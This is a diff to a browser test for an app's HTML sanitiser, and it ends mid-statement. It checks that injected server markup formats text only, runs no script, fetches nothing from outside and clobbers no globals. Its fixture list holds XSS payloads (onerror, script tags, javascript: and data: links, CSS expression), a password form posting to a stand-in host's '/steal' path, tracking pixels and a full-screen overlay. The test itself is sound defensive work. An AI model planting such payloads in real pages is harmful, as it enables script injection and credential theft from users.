@@ -1,8 +1,9 @@
-// Server HTML through the sanitising helper, in a real browser: nothing of it
-// runs, and no element of it stands for a page global.
+// Server HTML through the sanitising helper, in a real browser: it formats
+// text and nothing more. Nothing of it runs, nothing of it covers the app or
+// reaches another host, and no element of it stands for a page global.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import type { Browser } from 'playwright-core'
-import { launchBrowser, openPhone } from './harness'
+import { launchBrowser, mappingUrl, openPhone } from './harness'
 
 let browser: Browser
 
@@ -13,6 +14,10 @@ afterAll(async () => {
   await browser?.close()
 })
 
+const OUTSIDE = 'http://outside.example'
+// A 1×1 PNG.
+const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')
+
 const HOSTILE = [
   '<p id="notice"><b>停电</b>通知</p>',
   '<div id="cordova">x</div>',
@@ -20,30 +25,70 @@ const HOSTILE = [
   '<img src="missing.png" onerror="window.__ran = 1">',
   '<script>window.__ran = 2</script>',
   '<a id="go" href="javascript:window.__ran = 3">看</a>',
+  `<form action="${OUTSIDE}/steal" method="post"><input name="password" type="password"><button>确定</button></form>`,
+  `<a href="${OUTSIDE}/">外链</a>`,
+  '<a href="data:text/html,<script>alert(1)</script>">数据</a>',
+  `<img src="${OUTSIDE}/track.png">`,
+  `<img src="//outside.example/track2.png">`,
+  `<style>.sanitize-host p { display: none } body { background: url(${OUTSIDE}/s.png) }</style>`,
+  '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">遮罩</div>',
+  '<div class="van-overlay">借用</div>',
+  `<span class="probe" style="color: red; background-image: url(${OUTSIDE}/b.png); font-weight: bold">红字</span>`,
+  `<span style="color: red; width: expression(alert(1))">表达式</span>`,
 ].join('')
 
 describe('sanitised server HTML', () => {
-  it('shows the text, runs nothing and names no global', async () => {
-    const phone = await openPhone(browser)
+  it('formats the text, runs nothing, covers nothing, fetches nothing outside and names no global', async () => {
+    const plant = mappingUrl()
+    const phone = await openPhone(browser, { storage: { orgNetwork: { scheme: 'http', ip: plant.replace('http://', '') } } })
     const { page } = phone
-    await phone.openHost(`/sanitize?html=${encodeURIComponent(HOSTILE)}`)
+    const outside: string[] = []
+    await phone.context.route(
+      (url) => url.hostname === 'outside.example',
+      (route) => {
+        outside.push(route.request().url())
+        return route.abort()
+      },
+    )
+    await phone.context.route(`${plant}/userfiles/notice/*.png`, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PNG }))
+    const html = HOSTILE + `<img class="plant" src="${plant}/userfiles/notice/a.png"><img class="plant" src="userfiles/notice/b.png">`
+    await phone.openHost(`/sanitize?html=${encodeURIComponent(html)}`)
     await page.locator('.sanitize-host p').getByText('通知').waitFor()
-    await page.locator('.sanitize-host a').click()
-    await page.waitForTimeout(200)
-    const seen = await page.evaluate(() => ({
-      ran: (window as unknown as Record<string, unknown>).__ran,
-      cordova: typeof (window as unknown as Record<string, unknown>).cordova,
-      chcp: typeof (window as unknown as Record<string, unknown>).chcp,
-      ids: [...document.querySelectorAll('.sanitize-host [id], .sanitize-host [name]')].map((el) => el.getAttribute('id') ?? el.getAttribute('name')),
-      scripts: document.querySelectorAll('.sanitize-host script').length,
-    }))
-    expect(seen).toEqual({
-      ran: undefined,
-      cordova: 'undefined',
-      chcp: 'undefined',
-      ids: ['user-content-notice', 'user-content-cordova', 'user-content-chcp', 'user-content-fetchUpdate', 'user-content-go'],
-      scripts: 0,
+    await page.locator('.sanitize-host').getByText('看').click()
+    await page.waitForTimeout(300)
+    const seen = await page.evaluate(() => {
+      const host = document.querySelector('.sanitize-host')!
+      const all = [...host.querySelectorAll('*')]
+      return {
+        ran: (window as unknown as Record<string, unknown>).__ran,
+        cordova: typeof (window as unknown as Record<string, unknown>).cordova,
+        chcp: typeof (window as unknown as Record<string, unknown>).chcp,
+        tags: [...new Set(all.map((el) => el.tagName.toLowerCase()))].sort(),
+        attributes: [...new Set(all.flatMap((el) => el.getAttributeNames()))].sort(),
+        styles: all.map((el) => el.getAttribute('style')).filter(Boolean),
+        fixed: all.filter((el) => getComputedStyle(el).position === 'fixed').length,
+        pictures: [...host.querySelectorAll('img')].map((img) => ({ src: img.getAttribute('src'), shown: img.complete && img.naturalWidth > 0 })),
+        text: host.textContent,
+        rowShown: getComputedStyle(host.querySelector('p')!).display !== 'none',
+        bold: getComputedStyle(host.querySelector('b')!).fontWeight,
+        colour: getComputedStyle(host.querySelector('span')!).color,
+      }
     })
+    expect(seen).toMatchObject({ ran: undefined, cordova: 'undefined', chcp: 'undefined', fixed: 0, rowShown: true, bold: '700', colour: 'rgb(255, 0, 0)' })
+    expect(seen.tags).toEqual(['b', 'div', 'img', 'p', 'span'])
+    expect(seen.attributes).toEqual(['src', 'style'])
+    expect(seen.styles).toEqual(['color: red; font-weight: bold', 'color: red'])
+    // Paths are read from the plant, the other hosts' pictures are gone.
+    expect(seen.pictures).toEqual([
+      { src: `${plant}/missing.png`, shown: false },
+      { src: `${plant}/outside.example/track2.png`, shown: false },
+      { src: `${plant}/userfiles/notice/a.png`, shown: true },
+      { src: `${plant}/userfiles/notice/b.png`, shown: true },
+    ])
+    // The words stay as text; the form's button is only its label.
+    for (const words of ['确定', '外链', '数据', '遮罩', '借用', '红字']) expect(seen.text).toContain(words)
+    expect(await page.evaluate(() => location.href)).toContain('#/sanitize')
+    expect(outside).toEqual([])
     // The same markup inserted as it came does make the global: the check above can fail.
     const raw = await page.evaluate(() => {
       const host = document.createElement('div')
